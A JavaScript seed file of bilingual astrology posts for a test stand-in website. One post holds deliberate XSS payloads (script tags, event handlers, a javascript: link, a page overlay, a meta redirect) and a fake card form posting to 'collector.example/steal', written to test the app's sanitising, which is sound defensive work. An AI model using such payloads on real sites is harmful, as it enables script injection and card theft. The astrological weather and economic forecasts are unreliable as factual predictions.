// @ts-check
/**
 * The stand-in website's public posts: bilingual astrology articles with the markup
 * the real site's editors produce (headings, lists, figures, tables, internal and
 * external links), a few Medini forecasts, one forecast filed only under a child
 * category of the forecasts, one password-protected post among the newest, one sticky
 * post, and what years of editing leave in real posts: block bodies that start with a
 * line break, captions of the classic editor, a leftover shortcode of a removed
 * plugin, a page break, a bare video address, a link to an attachment page, a
 * "more" mark. One article carries hostile markup, so the app's cleaning is exercised
 * on every run.
 *
 * Most posts have no excerpt of their own: the website makes one from the content
 * (routes/wp-v2/posts.mjs). Links inside the content are written with the placeholder
 * "{site}" for the website origin, which the posts routes fill in when they answer.
 */
import { MEDIA_SIZES, mediaNamed, mediaPath } from './media.mjs';

/**
 * @typedef {object} SeedCategory
 * @property {number} id
 * @property {string} name as stored, HTML-escaped the way the website stores names
 * @property {string} slug
 * @property {string} [description]
 * @property {number} [parent] the id of the parent category; none is 0
 */
/**
 * @typedef {object} SeedArticle
 * @property {number} id
 * @property {string} slug as stored: lower case, non-ASCII percent-encoded
 * @property {string} date site-local time, "YYYY-MM-DDTHH:MM:SS"
 * @property {string} [modified]
 * @property {string} title rendered title, with the website's HTML entities
 * @property {string} [excerpt] an excerpt written by the editor, rendered; without one the website makes one
 * @property {string} content rendered content; "{site}" stands for the website origin
 * @property {number[]} categories
 * @property {string | null} image the featured image: a picture of the media library by name, a full address, or none
 * @property {'publish' | 'private' | 'draft'} [status]
 * @property {string} [password] a password-protected post
 * @property {boolean} [sticky]
 */

export const MEDINI_CATEGORY_ID = 14;
/** A category under the forecasts one, with a forecast filed only there. */
export const MEDINI_WEATHER_CATEGORY_ID = 15;

/** @type {SeedCategory[]} */
export const seedCategories = [
  { id: 1, name: 'Uncategorized', slug: 'uncategorized' },
  { id: 3, name: 'ज्योतिष लेख', slug: '%e0%a4%9c%e0%a5%8d%e0%a4%af%e0%a5%8b%e0%a4%a4%e0%a4%bf%e0%a4%b7-%e0%a4%b2%e0%a5%87%e0%a4%96' },
  { id: 5, name: 'Remedies &amp; Rituals', slug: 'remedies-rituals' },
  { id: 8, name: 'Planetary Transits', slug: 'transits' },
  // Looks like the forecasts category to a search, but is not it.
  { id: 12, name: 'भविष्यवाणियाँ संग्रह 2025', slug: 'bhavishyavaniyan-2025' },
  { id: MEDINI_CATEGORY_ID, name: 'भविष्यवाणियाँ', slug: 'bhavishyavaniyan', description: 'मेदिनी ज्योतिष' },
  { id: MEDINI_WEATHER_CATEGORY_ID, name: 'मौसम भविष्यवाणियाँ', slug: 'mausam-bhavishyavaniyan', description: 'मौसम पर मेदिनी संकेत', parent: MEDINI_CATEGORY_ID },
  { id: 20, name: 'Learning Jyotish', slug: 'learning' },
];

/** Markup as the website's block editor writes it. */
const para = (/** @type {string} */ text) => `<p>${text}</p>\n`;
/**
 * The id is what links with a fragment point to, so renaming one breaks them without any error.
 * The id "remedies" in post 412, for example, is the target of a link in its own opening and of
 * one in post 395. The text is inserted as HTML without escaping, so entities and tags must be
 * written correctly by the caller. The closing line break is all that separates this block from
 * the next one in bodies that are joined with a plus sign instead of through blocks.
 */
const heading = (/** @type {string} */ text, /** @type {string} */ id) => `<h2 class="wp-block-heading" id="${id}">${text}</h2>\n`;
/**
 * Items are inserted as HTML, which the panchang article uses for its strong terms; a literal
 * ampersand or angle bracket has to be written as an entity. The line break between items matters
 * beyond looks. The generated excerpt turns it into a space, so the last word of one item and the
 * first of the next stay apart, unlike the cells of a table. An empty array gives a list element
 * with nothing but line breaks in it.
 */
const list = (/** @type {string[]} */ items) => `<ul class="wp-block-list">\n${items.map((item) => `<li>${item}</li>`).join('\n')}\n</ul>\n`;

/** A post body of the block editor: it starts with a line break, and blocks stand apart. */
const blocks = (/** @type {string[]} */ parts) => `\n${parts.join('\n\n\n')}`;

/**
 * An image of the media library as the editors place it: the given size, the others
 * offered in "srcset".
 * @param {string} name @param {'medium' | 'large'} size
 */
function img(name, size) {
  // The library record supplies the id, the alt text and the file paths together, so the markup
  // cannot name one picture and load another. The article bodies are built while this module
  // loads, so this lookup happens at import time and not when a post is requested. A name used in
  // an article therefore has to be in the media library before anything can import the seed.
  const media = mediaNamed(name);
  // The dimensions come from the shared table of sizes and not from the record, so every library
  // picture has the same width and height at a given size. They end up in the width and height
  // attributes, which let a browser reserve the right space before the lazily loaded file arrives.
  const { width, height } = MEDIA_SIZES[size];
  // Each candidate is an address followed by its width in pixels and a "w", from which a browser
  // picks the file that suits the slot and the screen. The thumbnail is not offered. The const
  // cast keeps the three names as literal types, so the checker accepts them as keys of
  // MEDIA_SIZES. Every candidate has its own "{site}", and with the src address one image holds
  // four of them, so whatever fills in the origin has to replace every occurrence and not just the
  // first.
  const srcset = /** @type {const} */ (['large', 'medium', 'full'])
    .map((each) => `{site}${mediaPath(media, each)} ${MEDIA_SIZES[each].width}w`)
    .join(', ');
  // The sizes attribute says the picture fills the window up to its own width and keeps that width
  // beyond it: at a width of 300, a 250-pixel window gives a 250-pixel slot and a 1000-pixel
  // window a 300-pixel one. The alt text goes into a double-quoted attribute unescaped, so a
  // library entry must not contain a bare double quote. The class carries the media id, as in
  // wp-image-4120 for the Saturn picture. No line break follows, because the callers place the
  // image inside a figure or a link.
  return `<img loading="lazy" decoding="async" width="${width}" height="${height}" src="{site}${mediaPath(media, size)}" alt="${media.alt}" class="wp-image-${media.id} size-${size}" srcset="${srcset}" sizes="(max-width: ${width}px) 100vw, ${width}px" />`;
}

/** A picture with its caption, as the block editor writes it. @param {string} name @param {string} caption */
const figure = (name, caption) => `<figure class="wp-block-image size-large">${img(name, 'large')}<figcaption class="wp-element-caption">${caption}</figcaption></figure>\n`;

/**
 * A picture with its caption from the classic editor: what the website makes of its
 * "[caption]" shortcode. @param {string} name @param {string} caption
 */
function captioned(name, caption) {
  // Only the id is needed here, for the attributes that tie the figure to its caption. The call to
  // img below looks the same name up again for the rest.
  const { id } = mediaNamed(name);
  // The aria-describedby value must equal the id of the figcaption, or assistive technology loses
  // the link between picture and caption. The figure's own id is spelled differently, with an
  // underscore, so the two never collide. Both are built from the media id alone, so using the
  // same picture twice through this function in one post would repeat them. The inline width and
  // the size passed to img are both the medium one and have to be changed together, otherwise the
  // frame no longer fits its picture.
  return `<figure id="attachment_${id}" aria-describedby="caption-attachment-${id}" style="width: ${MEDIA_SIZES.medium.width}px" class="wp-caption alignright">${img(name, 'medium')}<figcaption id="caption-attachment-${id}" class="wp-caption-text">${caption}</figcaption></figure>\n`;
}
/**
 * The first row becomes the head and the others the body, so the rows Sign, Effect and Aries,
 * Gains give one head row with two th cells and one body row with two td cells. An empty array
 * gives an empty head and body and no error. Short rows are not padded, and cells are inserted as
 * HTML. No white space is written between cells or rows, and the tests rely on it: the excerpt of
 * post 412 has to contain "SignEffectAriesSteady gains", which a line break here would split.
 */
const table = (/** @type {string[][]} */ rows) =>
  `<figure class="wp-block-table"><table class="has-fixed-layout"><thead><tr>${(rows[0] ?? []).map((cell) => `<th>${cell}</th>`).join('')}</tr></thead><tbody>${rows
    .slice(1)
    .map((row) => `<tr>${row.map((cell) => `<td>${cell}</td>`).join('')}</tr>`)
    .join('')}</tbody></table></figure>\n`;

/**
 * The order is that of the zodiac, and position is the only link to the texts paired with it. Post
 * 412 takes the first six and matches them by index with its own list of effects, so Aries at 0
 * gets "Steady gains" and Virgo at 5 gets "Partnerships". An index without a text would give an
 * empty cell. Like the const helpers above, this has to stand before seedArticles, which reads it
 * while the module loads; moved below, it would throw a ReferenceError on import.
 */
const SIGNS_EN = ['Aries', 'Taurus', 'Gemini', 'Cancer', 'Leo', 'Virgo', 'Libra', 'Scorpio', 'Sagittarius', 'Capricorn', 'Aquarius', 'Pisces'];
/**
 * Same order as the English names. Post 377 maps all twelve by index to a list of ruling planets
 * written beside the call, in which some planets occur twice: मंगल, for instance, stands at 0 for
 * मेष and again at 7 for वृश्चिक. Reordering or dropping a sign here would shift the rulers of the
 * signs after it, and nothing would report the mismatch.
 */
const SIGNS_HI = ['मेष', 'वृषभ', 'मिथुन', 'कर्क', 'सिंह', 'कन्या', 'तुला', 'वृश्चिक', 'धनु', 'मकर', 'कुंभ', 'मीन'];

/** @type {SeedArticle[]} */
export const seedArticles = [
  {
    id: 412,
    slug: 'saturn-transit-pisces-2026',
    date: '2026-12-18T07:30:00',
    modified: '2026-12-19T10:05:12',
    title: 'Saturn&#8217;s Transit Through Pisces: What Each Sign Can Expect',
    content: blocks([
      para('Saturn (Shani) spends about two and a half years in each sign. Its passage through <strong>Pisces</strong> asks for patience, discipline and honest work.'),
      para('Jump to <a href="#remedies">the remedies</a> or read our earlier note on <a href="/rahu-ketu-axis-shift/">the Rahu–Ketu axis</a>.'),
      figure('saturn', 'Shani, the teacher of the zodiac'),
      heading('Effects by sign', 'effects'),
      table([['Sign', 'Effect'], ...SIGNS_EN.slice(0, 6).map((sign, i) => [sign, ['Steady gains', 'New duties', 'Career tests', 'Travel', 'Health care', 'Partnerships'][i] ?? ''])]),
      heading('Remedies', 'remedies'),
      list(['Light a sesame-oil lamp on Saturdays.', 'Recite the Shani stotra with a calm mind.', 'Serve elders and workers without expecting reward.']),
      para('Further reading: <a href="{site}/hanuman-chalisa-saturdays/">Hanuman Chalisa on Saturdays</a>. For the astronomy, see <a href="https://science.example.org/saturn" target="_blank" rel="noopener">an astronomy reference</a>.'),
    ]),
    categories: [8, 3],
    image: 'saturn',
  },
  {
    id: 414,
    slug: 'saturn-return-2027-members-circle',
    date: '2026-12-17T18:00:00',
    title: 'Saturn Return 2027: A Members&#8217; Circle Reading',
    password: 'circle-2027',
    content: blocks([
      para('This reading of the Saturn return is shared with the members of our study circle first.'),
      para('Saturn returns to the sign it held at your birth every twenty-nine and a half years.'),
    ]),
    categories: [8, MEDINI_CATEGORY_ID],
    image: 'saturn',
  },
  {
    id: 409,
    slug: 'hanuman-chalisa-saturdays',
    date: '2026-12-16T06:00:00',
    title: 'शनिवार को हनुमान चालीसा: शनि दोष में राहत',
    content: blocks([
      para('शनिवार के दिन हनुमान चालीसा का पाठ शनि की साढ़ेसाती और ढैय्या में मन को स्थिर रखता है। शनिवार को सूर्योदय के बाद स्नान करके हनुमान जी के सामने दीपक जलाएँ और <em>हनुमान चालीसा</em> का पाठ करें।'),
      heading('पाठ की विधि', 'vidhi'),
      `<ol class="wp-block-list" start="1"><li>स्वच्छ आसन पर बैठें।</li><li>सरसों के तेल का दीपक जलाएँ।</li><li>सात बार चालीसा पढ़ें।</li></ol>\n`,
      para('शनि के गोचर के बारे में हमारा <a href="{site}/saturn-transit-pisces-2026/">विस्तृत लेख</a> भी पढ़ें। अध्ययन मंडल के सदस्य <a href="{site}/saturn-return-2027-members-circle/">शनि की वापसी पर सदस्यों का पाठ</a> भी पढ़ सकते हैं।'),
    ]),
    categories: [5, 3],
    image: 'hanuman',
  },
  {
    id: 405,
    slug: 'mundane-forecast-monsoon-2027',
    date: '2026-12-14T09:00:00',
    title: 'मेदिनी ज्योतिष: 2027 का मानसून और कृषि',
    content:
      para('आर्द्रा प्रवेश कुंडली के आधार पर 2027 के मानसून, वर्षा और फसलों का पूर्वानुमान।') +
      captioned('paddy-fields', 'धान की रोपाई आर्द्रा के बाद शुरू होती है।') +
      para('मेदिनी ज्योतिष में सूर्य का आर्द्रा नक्षत्र में प्रवेश वर्षा ऋतु का संकेत देता है। इस वर्ष गुरु की दृष्टि से वर्षा सामान्य से अच्छी रहने के योग हैं।') +
      heading('क्षेत्रवार संकेत', 'kshetra') +
      table([['क्षेत्र', 'संकेत'], ['उत्तर भारत', 'सामान्य वर्षा'], ['पूर्वी भारत', 'अधिक वर्षा'], ['दक्षिण भारत', 'समय पर मानसून']]) +
      para('यह पूर्वानुमान सामूहिक प्रवृत्तियों पर आधारित है, व्यक्तिगत कुंडली पर नहीं।'),
    categories: [MEDINI_CATEGORY_ID],
    image: 'monsoon',
  },
  {
    id: 401,
    slug: 'mundane-forecast-economy-2027',
    date: '2026-12-11T09:00:00',
    title: 'Medini Forecast: The Economy in 2027',
    excerpt: '<p>Jupiter&#8217;s ingress and the year&#8217;s Mesha Sankranti chart point to steady growth with a cautious second half. A long look at markets, trade and prices, sector by sector, for readers who follow mundane astrology closely.</p>\n',
    content:
      para('Mundane (Medini) astrology reads the charts of nations and of the year. The Mesha Sankranti chart for 2027 places Jupiter strongly in the tenth house.') +
      list(['Markets: steady first half.', 'Trade: new partnerships in the east.', 'Prices: pressure after Saturn turns retrograde.']) +
      para('Read the <a href="{site}/mundane-forecast-monsoon-2027/">monsoon forecast</a> too.'),
    categories: [MEDINI_CATEGORY_ID],
    image: null,
  },
  {
    id: 398,
    slug: 'hostile-markup-test-article',
    date: '2026-12-09T12:00:00',
    title: 'Eclipse Season Notes <script>window.__velmoraTitleScript = 1</script>',
    excerpt: '<p>Notes on the eclipse season<img src="x" onerror="window.__velmoraExcerptHandler = 1">.</p>\n',
    content:
      para('The eclipse season opens with a lunar eclipse in Gemini.') +
      '<script>window.__velmoraHostileScript = true; console.log("hostile: script ran");</script>\n' +
      '<p><img src="/missing-image.png" onerror="window.__velmoraHostileHandler = true; console.log(\'hostile: onerror ran\')" alt="Eclipse diagram"></p>\n' +
      '<iframe src="{site}/dev/health" onload="window.__velmoraHostileFrame = true" width="300" height="200">frame fallback</iframe>\n' +
      '<p><a href="javascript:window.__velmoraHostileLink = true">Tap for a free reading</a></p>\n' +
      '<div style="position:fixed;inset:0;background:red;z-index:99999" onmouseover="window.__velmoraHostileHover = true" onclick="window.__velmoraHostileClick = true">Overlay that must not cover the page</div>\n' +
      '<svg onload="window.__velmoraHostileSvg = true"><circle r="4"></circle></svg>\n' +
      '<noembed><img src="x" onerror="window.__velmoraHostileNoembed = true"></noembed>\n' +
      '<xmp><img src="x" onerror="window.__velmoraHostileXmp = true"></xmp>\n' +
      '<form action="https://collector.example/steal" method="post"><input name="card" placeholder="Card number"><button>Pay</button></form>\n' +
      '<meta http-equiv="refresh" content="0;url=https://collector.example/">\n' +
      '<base href="https://collector.example/">\n' +
      '<style>body { display: none !important; }</style>\n' +
      '<object data="https://collector.example/x.swf">object fallback</object><embed src="https://collector.example/x.swf">\n' +
      '<details open ontoggle="window.__velmoraHostileToggle = true"><summary>Details</summary>Eclipse timings.</details>\n' +
      '<p id="safe-end">The eclipse ends the season.<img src="http://cdn.insecure.example/eclipse.png" alt="[insecure image]"></p>\n',
    categories: [3],
    image: 'http://cdn.insecure.example/eclipse.jpg',
  },
  {
    id: 395,
    slug: 'rahu-ketu-axis-shift',
    date: '2026-11-28T08:15:00',
    title: 'The Rahu&#8211;Ketu Axis Shift of 2026',
    content:
      para('Rahu and Ketu, the lunar nodes, always stand opposite each other. Their shift into a new axis turns attention to new themes.') +
      '<p><!--more--></p>\n' +
      heading('Rahu in Aquarius', 'rahu') +
      para('Rahu in Aquarius favours networks, technology and collective causes. The nodes change signs roughly every eighteen months, so the themes of this axis stay with us until the middle of 2027, when the next shift begins and the nodes move on again.') +
      heading('Ketu in Leo', 'ketu') +
      para('Ketu in Leo asks for humility about recognition. Back to <a href="{site}/saturn-transit-pisces-2026/#remedies">Saturn remedies</a>.'),
    categories: [8],
    image: 'nodes',
  },
  {
    id: 391,
    slug: '%e0%a4%b6%e0%a4%a8%e0%a4%bf-%e0%a4%95%e0%a5%80-%e0%a4%b8%e0%a4%be%e0%a4%a2%e0%a4%bc%e0%a5%87%e0%a4%b8%e0%a4%be%e0%a4%a4%e0%a5%80',
    date: '2026-11-20T07:00:00',
    title: 'शनि की साढ़ेसाती: सच और भ्रम',
    excerpt: '<p>साढ़ेसाती से डरने की नहीं, समझने की ज़रूरत है। जानिए इसके तीन चरण।</p>\n',
    sticky: true,
    content:
      para('शनि की साढ़ेसाती साढ़े सात वर्ष की अवधि है, जब शनि चंद्र राशि से बारहवें, पहले और दूसरे भाव से गुज़रता है।') +
      list(['पहला चरण: खर्च और यात्राएँ', 'दूसरा चरण: मानसिक परिश्रम', 'तीसरा चरण: परिणाम और स्थिरता']) +
      para('उपायों के लिए <a href="/hanuman-chalisa-saturdays/">हनुमान चालीसा</a> पढ़ें।'),
    categories: [3],
    image: null,
  },
  {
    id: 388,
    slug: 'mundane-forecast-india-politics-2027',
    date: '2026-11-15T10:00:00',
    title: 'मेदिनी भविष्यवाणी: 2027 में देश की राजनीति',
    content:
      para('स्वतंत्र भारत की कुंडली पर गुरु और शनि के गोचर का प्रभाव। स्वतंत्र भारत की वृषभ लग्न की कुंडली में 2027 में गुरु का गोचर दशम भाव को सक्रिय करेगा।') +
      para('सामूहिक निर्णयों में धैर्य की आवश्यकता रहेगी।'),
    categories: [MEDINI_CATEGORY_ID],
    image: 'nation',
  },
  {
    id: 384,
    slug: 'ekadashi-fasting-guide',
    date: '2026-11-08T05:45:00',
    title: 'Ekadashi Fasting: A Practical Guide',
    // Written in the classic editor years ago and edited since, as many posts are.
    content:
      '\n' +
      para('Ekadashi, the eleventh lunar day, falls twice a month. Devotees of Vishnu keep a fast from grains.') +
      captioned('tulsi', 'Tulsi leaves are offered to Vishnu on Ekadashi.') +
      // The shortcode of an advertising plugin the site no longer runs: the website shows it as text.
      para('[ad_slot id="in-article-2"]') +
      heading('Breaking the fast', 'parana') +
      para('The fast is broken on Dwadashi within the parana window.') +
      '\n<!--nextpage-->\n' +
      para('Watch the evening aarti of the temple:') +
      // An address on a line of its own, left as it was when the site could not embed it.
      para('https://videos.example.net/watch?v=ekadashi-aarti-2026') +
      para(`<a href="{site}/?attachment_id=${mediaNamed('lamp').id}">${img('lamp', 'medium')}</a>`) +
      para('The lamp is lit before sunrise on Dwadashi.'),
    categories: [5],
    image: 'lamp',
  },
  {
    id: 380,
    slug: 'twelve-houses-explained',
    date: '2026-10-30T09:00:00',
    title: 'The Twelve Houses, Explained',
    content:
      para('Each house (bhava) of the birth chart governs a part of life, from the lagna to the twelfth house.') +
      table([['House', 'Governs'], ['1st', 'Self, body'], ['2nd', 'Wealth, speech'], ['3rd', 'Courage, siblings'], ['4th', 'Home, mother'], ['5th', 'Children, learning'], ['6th', 'Health, service'], ['7th', 'Marriage'], ['8th', 'Transformation'], ['9th', 'Fortune, dharma'], ['10th', 'Career'], ['11th', 'Gains'], ['12th', 'Loss, liberation']]),
    categories: [20],
    image: null,
  },
  {
    id: 377,
    slug: 'rashi-ke-swami-grah',
    date: '2026-10-22T09:00:00',
    title: 'राशियों के स्वामी ग्रह',
    content:
      para('हर राशि का एक स्वामी ग्रह होता है। बारह राशियों और उनके स्वामी ग्रहों की सूची।') +
      table([['राशि', 'स्वामी'], ...SIGNS_HI.map((sign, i) => [sign, ['मंगल', 'शुक्र', 'बुध', 'चंद्र', 'सूर्य', 'बुध', 'शुक्र', 'मंगल', 'गुरु', 'शनि', 'शनि', 'गुरु'][i] ?? ''])]),
    categories: [20, 3],
    image: null,
  },
  {
    id: 376,
    slug: 'cyclone-season-east-coast-2026',
    date: '2026-10-20T10:00:00',
    title: 'Medini Forecast: Cyclone Season on the East Coast',
    content: blocks([
      para('The Tula Sankranti chart of 2026 places Mars in the fourth house from the Bay of Bengal&#8217;s coast, a classic sign of stormy weeks in late autumn.'),
      para('Fishing communities and ports should plan for two strong systems between mid-October and the end of November.'),
    ]),
    categories: [MEDINI_WEATHER_CATEGORY_ID],
    image: 'cyclone',
  },
  {
    id: 372,
    slug: 'mundane-forecast-weather-winter',
    date: '2026-10-15T11:00:00',
    title: 'Medini Forecast: Winter Weather Patterns',
    content: para('Mundane indications for a colder, drier winter in the north. The Makara Sankranti chart shows Saturn aspecting the fourth house: expect a colder winter.'),
    categories: [MEDINI_CATEGORY_ID],
    image: 'winter',
  },
  {
    id: 369,
    slug: 'navratri-colours',
    date: '2026-10-02T06:00:00',
    title: 'नवरात्रि के नौ रंग',
    excerpt: '<p>नौ दिनों के नौ रंग और हर दिन की देवी।</p>\n',
    content: list(['प्रतिपदा: पीला', 'द्वितीया: हरा', 'तृतीया: स्लेटी', 'चतुर्थी: नारंगी', 'पंचमी: सफ़ेद', 'षष्ठी: लाल', 'सप्तमी: नीला', 'अष्टमी: गुलाबी', 'नवमी: बैंगनी']),
    categories: [5],
    image: 'navratri',
  },
  {
    id: 365,
    slug: 'mercury-retrograde-myths',
    date: '2026-09-24T08:00:00',
    title: 'Mercury Retrograde: Myths &amp; Facts',
    excerpt: '<p>Budh vakri is not a disaster. What it really asks of you.</p>\n',
    content:
      para('Mercury appears to move backwards about three times a year.') +
      para('See also <a href="{site}/twelve-houses-explained/">the twelve houses</a> and <a href="https://en.encyclopedia.example/wiki/Retrograde">an encyclopedia entry</a>.'),
    categories: [8],
    image: null,
  },
  {
    id: 361,
    slug: 'gemstones-and-planets',
    date: '2026-09-15T08:00:00',
    title: 'Gemstones and Their Planets',
    excerpt: '<p>Ruby for the Sun, pearl for the Moon: wear a stone only after a proper reading.</p>\n',
    content: para('Gemstones strengthen a planet. A weak benefic may be strengthened; a malefic should not be.'),
    categories: [5],
    image: 'gem',
  },
  {
    id: 358,
    slug: 'mundane-forecast-eclipses-2026',
    date: '2026-09-05T09:00:00',
    title: 'मेदिनी: 2026 के ग्रहणों का सामूहिक प्रभाव',
    excerpt: '<p>वर्ष 2026 के सूर्य और चंद्र ग्रहण तथा उनके सामूहिक संकेत।</p>\n',
    content: para('ग्रहण मेदिनी ज्योतिष में बड़ी घटनाओं के संकेत माने जाते हैं।'),
    categories: [MEDINI_CATEGORY_ID],
    image: null,
  },
  {
    id: 354,
    slug: 'panchang-basics',
    date: '2026-08-27T07:00:00',
    title: 'Panchang Basics: Tithi, Vara, Nakshatra, Yoga, Karana',
    excerpt: '<p>The five limbs of the Hindu calendar, simply explained.</p>\n',
    content: list(['<strong>Tithi</strong>: the lunar day', '<strong>Vara</strong>: the weekday', '<strong>Nakshatra</strong>: the lunar mansion', '<strong>Yoga</strong>: a Sun–Moon combination', '<strong>Karana</strong>: half a tithi']),
    categories: [20],
    image: null,
  },
  {
    id: 350,
    slug: 'mangal-dosh',
    date: '2026-08-18T07:00:00',
    title: 'मंगल दोष: कब होता है और कब नहीं',
    excerpt: '<p>मंगल दोष के नियम और उसके अपवाद।</p>\n',
    content: para('मंगल लग्न, चौथे, सातवें, आठवें या बारहवें भाव में हो तो मंगल दोष माना जाता है, पर कई अपवाद हैं।'),
    categories: [3],
    image: 'mars',
  },
  {
    id: 346,
    slug: 'jupiter-in-gemini',
    date: '2026-08-09T07:00:00',
    title: 'Jupiter in Gemini: Learning and Trade',
    excerpt: '<p>Guru in Mithuna favours study, writing and commerce.</p>\n',
    content: para('Jupiter in Gemini widens curiosity. Students and traders benefit most.'),
    categories: [8],
    image: 'jupiter',
  },
  {
    id: 342,
    slug: 'mundane-forecast-markets-monsoon-2026',
    date: '2026-07-20T09:00:00',
    title: 'Medini Forecast: Markets After the Monsoon',
    excerpt: '<p>How the Shravan new moon colours the markets.</p>\n',
    content: para('The Shravan amavasya chart is read for the season’s trade.'),
    categories: [MEDINI_CATEGORY_ID],
    image: null,
  },
  {
    id: 338,
    slug: 'daily-mantras',
    date: '2026-07-10T06:00:00',
    title: 'सप्ताह के सात दिन, सात मंत्र',
    excerpt: '<p>हर वार का ग्रह और उसका मंत्र।</p>\n',
    content: table([['वार', 'ग्रह', 'मंत्र'], ['रविवार', 'सूर्य', 'ॐ सूर्याय नमः'], ['सोमवार', 'चंद्र', 'ॐ सोमाय नमः'], ['मंगलवार', 'मंगल', 'ॐ भौमाय नमः'], ['बुधवार', 'बुध', 'ॐ बुधाय नमः'], ['गुरुवार', 'गुरु', 'ॐ गुरवे नमः'], ['शुक्रवार', 'शुक्र', 'ॐ शुक्राय नमः'], ['शनिवार', 'शनि', 'ॐ शनैश्चराय नमः']]),
    categories: [5],
    image: null,
  },
  {
    id: 334,
    slug: 'moon-sign-vs-sun-sign',
    date: '2026-06-30T06:00:00',
    title: 'Moon Sign or Sun Sign?',
    excerpt: '<p>Why Jyotish reads the Moon sign first.</p>\n',
    content: para('Vedic astrology gives the Moon sign (rashi) first place, because the Moon reflects the mind.'),
    categories: [20],
    image: null,
  },
  {
    id: 330,
    slug: 'members-only-draft',
    date: '2026-06-20T06:00:00',
    title: 'A Draft Nobody Should See',
    excerpt: '<p>Private.</p>\n',
    content: para('This post is private.'),
    categories: [1],
    image: null,
    status: 'private',
  },
  // The observances the panchang route names, so that a day's first observance finds
  // its article through the search, which needs every word of the name.
  {
    id: 322,
    slug: 'ekadashis-of-the-year',
    date: '2026-05-28T06:00:00',
    title: 'The Ekadashis of the Year, by Name',
    content: blocks([
      para('Each lunar month has two Ekadashis, one in the waxing and one in the waning fortnight, and each has its own name and story. Vishnu is worshipped on all of them; the fast is kept as health allows.'),
      heading('The twenty-four Ekadashis', 'names'),
      list([
        'Chaitra: Papamochani Ekadashi and Kamada Ekadashi',
        'Vaishakha: Varuthini Ekadashi and Mohini Ekadashi',
        'Jyeshtha: Apara Ekadashi and Nirjala Ekadashi',
        'Ashadha: Yogini Ekadashi and Devshayani Ekadashi',
        'Shravana: Kamika Ekadashi and Shravana Putrada Ekadashi',
        'Bhadrapada: Aja Ekadashi and Parivartini Ekadashi',
        'Ashvina: Indira Ekadashi and Papankusha Ekadashi',
        'Kartika: Rama Ekadashi and Dev Uthani Ekadashi',
        'Margashirsha: Utpanna Ekadashi and Mokshada Ekadashi',
        'Pausha: Saphala Ekadashi and Pausha Putrada Ekadashi',
        'Magha: Shattila Ekadashi and Jaya Ekadashi',
        'Phalguna: Vijaya Ekadashi and Amalaki Ekadashi',
      ]),
      para('In a year with an Adhika month, its two Ekadashis are Padmini Ekadashi and Parama Ekadashi.'),
    ]),
    categories: [5],
    image: 'lamp',
  },
  {
    id: 321,
    slug: 'ekadashi-suchi',
    date: '2026-05-27T06:00:00',
    title: 'वर्ष की एकादशियाँ: नाम और महत्व',
    content: blocks([
      para('हर चंद्र मास में दो एकादशी आती हैं, शुक्ल और कृष्ण पक्ष में एक-एक। सभी में विष्णु पूजन होता है; व्रत स्वास्थ्य के अनुसार रखें।'),
      list([
        'चैत्र: पापमोचनी एकादशी और कामदा एकादशी',
        'वैशाख: वरूथिनी एकादशी और मोहिनी एकादशी',
        'ज्येष्ठ: अपरा एकादशी और निर्जला एकादशी',
        'आषाढ़: योगिनी एकादशी और देवशयनी एकादशी',
        'श्रावण: कामिका एकादशी और श्रावण पुत्रदा एकादशी',
        'भाद्रपद: अजा एकादशी और परिवर्तिनी एकादशी',
        'आश्विन: इंदिरा एकादशी और पापांकुशा एकादशी',
        'कार्तिक: रमा एकादशी और देवउठनी एकादशी',
        'मार्गशीर्ष: उत्पन्ना एकादशी और मोक्षदा एकादशी',
        'पौष: सफला एकादशी और पौष पुत्रदा एकादशी',
        'माघ: षटतिला एकादशी और जया एकादशी',
        'फाल्गुन: विजया एकादशी और आमलकी एकादशी',
      ]),
      para('अधिक मास वाले वर्ष में उसकी दो एकादशी पद्मिनी एकादशी और परमा एकादशी कहलाती हैं।'),
    ]),
    categories: [5, 3],
    image: null,
  },
  {
    id: 320,
    slug: 'twelve-purnimas',
    date: '2026-05-20T06:00:00',
    title: 'The Twelve Purnimas and Their Observances',
    content: blocks([
      para('The full moon day, Purnima, closes the bright fortnight of every month. Chandra and Vishnu are worshipped, the Satyanarayan katha is read and sattvic charity is given.'),
      list([
        'Chaitra Purnima: Hanuman Jayanti',
        'Vaishakha Purnima: Buddha Purnima',
        'Jyeshtha Purnima: Vat Purnima',
        'Ashadha Purnima: Guru Purnima',
        'Shravana Purnima: Raksha Bandhan',
        'Bhadrapada Purnima: the start of Pitru Paksha',
        'Ashvina Purnima: Sharad Purnima',
        'Kartika Purnima: Dev Deepawali',
        'Margashirsha Purnima: Dattatreya Jayanti',
        'Pausha Purnima: the Magha bath begins',
        'Magha Purnima: the holy dip',
        'Phalguna Purnima: Holika Dahan',
      ]),
      para('A year with an Adhika month has a thirteenth, such as Adhika Jyeshtha Purnima.'),
    ]),
    categories: [5],
    image: null,
  },
  {
    id: 319,
    slug: 'barah-purnima',
    date: '2026-05-19T06:00:00',
    title: 'बारह पूर्णिमा और उनके पर्व',
    content: blocks([
      para('पूर्णिमा हर मास के शुक्ल पक्ष का अंतिम दिन है। इस दिन चन्द्र और विष्णु की उपासना, सत्यनारायण कथा और सात्त्विक दान की परंपरा है।'),
      list([
        'चैत्र पूर्णिमा: हनुमान जयंती',
        'वैशाख पूर्णिमा: बुद्ध पूर्णिमा',
        'ज्येष्ठ पूर्णिमा: वट पूर्णिमा',
        'आषाढ़ पूर्णिमा: गुरु पूर्णिमा',
        'श्रावण पूर्णिमा: रक्षा बंधन',
        'भाद्रपद पूर्णिमा: पितृ पक्ष का आरंभ',
        'आश्विन पूर्णिमा: शरद पूर्णिमा',
        'कार्तिक पूर्णिमा: देव दीपावली',
        'मार्गशीर्ष पूर्णिमा: दत्तात्रेय जयंती',
        'पौष पूर्णिमा: माघ स्नान का आरंभ',
        'माघ पूर्णिमा: पवित्र स्नान',
        'फाल्गुन पूर्णिमा: होलिका दहन',
      ]),
      para('अधिक मास वाले वर्ष में तेरहवीं पूर्णिमा भी होती है, जैसे अधिक ज्येष्ठ पूर्णिमा।'),
    ]),
    categories: [5, 3],
    image: null,
  },
  {
    id: 318,
    slug: 'amavasya-ancestors',
    date: '2026-05-12T06:00:00',
    title: 'Amavasya: Remembering the Ancestors',
    content: blocks([
      para('The new moon day, Amavasya, is kept for the ancestors with prayer, tarpan and charity. Mauni Amavasya in Magha is kept in silence, and Sarva Pitru Amavasya closes Pitru Paksha.'),
